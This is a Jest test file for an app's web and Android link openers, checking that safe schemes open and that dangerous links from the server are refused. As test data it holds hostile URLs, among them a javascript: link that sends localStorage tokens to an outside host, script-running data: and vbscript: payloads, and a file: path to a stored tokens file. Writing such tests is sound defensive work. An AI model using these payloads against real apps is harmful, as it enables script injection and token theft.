import { ExpoUrlOpener } from './expo_url_opener';
import { WebUrlOpener } from './web_url_opener';

jest.mock('expo-linking', () => ({
  canOpenURL: jest.fn(async () => true),
  openURL: jest.fn(async () => undefined),
}));

// eslint-disable-next-line @typescript-eslint/no-require-imports
const linking = require('expo-linking') as { openURL: jest.Mock; canOpenURL: jest.Mock };

describe('WebUrlOpener', () => {
  it.each([
    ['https://wa.me/9647501112233', '_blank'],
    ['HTTPS://example.org/a', '_blank'],
    ['tel:+905550102030', '_self'],
    ['mailto:office@example.org', '_self'],
    ['sms:+905550102030', '_self'],
    ['whatsapp://send?phone=9647501112233', '_self'],
  ])('opens %s in %s', async (url, target) => {
    const open = jest.fn();
    await expect(new WebUrlOpener({ open }).open(url)).resolves.toBe(true);
    expect(open).toHaveBeenCalledWith(url, target, ...(target === '_blank' ? ['noopener'] : []));
  });

  it('reports a refused or empty link as not opened, never throwing', async () => {
    const refusing = new WebUrlOpener({
      open: () => {
        throw new Error('blocked');
      },
    });
    await expect(refusing.open('tel:1')).resolves.toBe(false);
    await expect(new WebUrlOpener({ open: jest.fn() }).open('  ')).resolves.toBe(false);
    await expect(new WebUrlOpener(undefined).canOpen('tel:1')).resolves.toBe(false);
  });
});

// Links from the server (a guardian's chat link, a notice's link) must never run as script or
// reach another app's files.
describe.each([
  ['javascript:', 'javascript:fetch("//x?"+localStorage.tokens)'],
  ['javascript: in capitals behind spaces', '  JavaScript:alert(1)'],
  ['javascript: split by a tab', 'java\tscript:alert(1)'],
  ['data:', 'data:text/html,<script>alert(1)</script>'],
  ['file:', 'file:///data/data/app/shared_prefs/tokens.xml'],
  ['intent:', 'intent://scan/#Intent;scheme=zxing;end'],
  ['content:', 'content://com.android.contacts/contacts'],
  ['plain http', 'http://example.org/'],
  ['https without a host', 'https:/x'],
  ['a bare path', '/api/media/1'],
  ['vbscript:', 'vbscript:msgbox(1)'],
])('a %s link', (_name, url) => {
  it('is refused on the web', async () => {
    const open = jest.fn();
    const opener = new WebUrlOpener({ open });
    await expect(opener.canOpen(url)).resolves.toBe(false);
    await expect(opener.open(url)).resolves.toBe(false);
    expect(open).not.toHaveBeenCalled();
  });

  it('is refused on Android', async () => {
    linking.openURL.mockClear();
    linking.canOpenURL.mockClear();
    const opener = new ExpoUrlOpener();
    await expect(opener.canOpen(url)).resolves.toBe(false);
    await expect(opener.open(url)).resolves.toBe(false);
    expect(linking.openURL).not.toHaveBeenCalled();
    expect(linking.canOpenURL).not.toHaveBeenCalled();
  });
});

// The driver's hand-off to turn-by-turn navigation: that one scheme, only for that one call.
describe('the navigation link', () => {
  const link = 'google.navigation:q=36.19,44.01&mode=d';

  it.each<[string, string, 'link' | 'navigation', boolean]>([
    ['the hand-off', link, 'navigation', true],
    ['the hand-off as a plain link', link, 'link', false],
    ['another navigation target', 'google.navigation:q=Home', 'navigation', false],
    ['a script as navigation', 'javascript:alert(1)', 'navigation', false],
    ['a web page as navigation', 'https://example.org/', 'navigation', false],
  ])('%s reaches Android: %s', async (_name, url, kind, opened) => {
    linking.openURL.mockClear();
    await expect(new ExpoUrlOpener().open(url, kind)).resolves.toBe(opened);
    expect(linking.openURL).toHaveBeenCalledTimes(opened ? 1 : 0);
  });

  it('is not opened in a browser, which has no maps app', async () => {
    const open = jest.fn();
    const opener = new WebUrlOpener({ open });
    await expect(opener.canOpen(link, 'navigation')).resolves.toBe(false);
    await expect(opener.open(link, 'navigation')).resolves.toBe(false);
    expect(open).not.toHaveBeenCalled();
  });
});
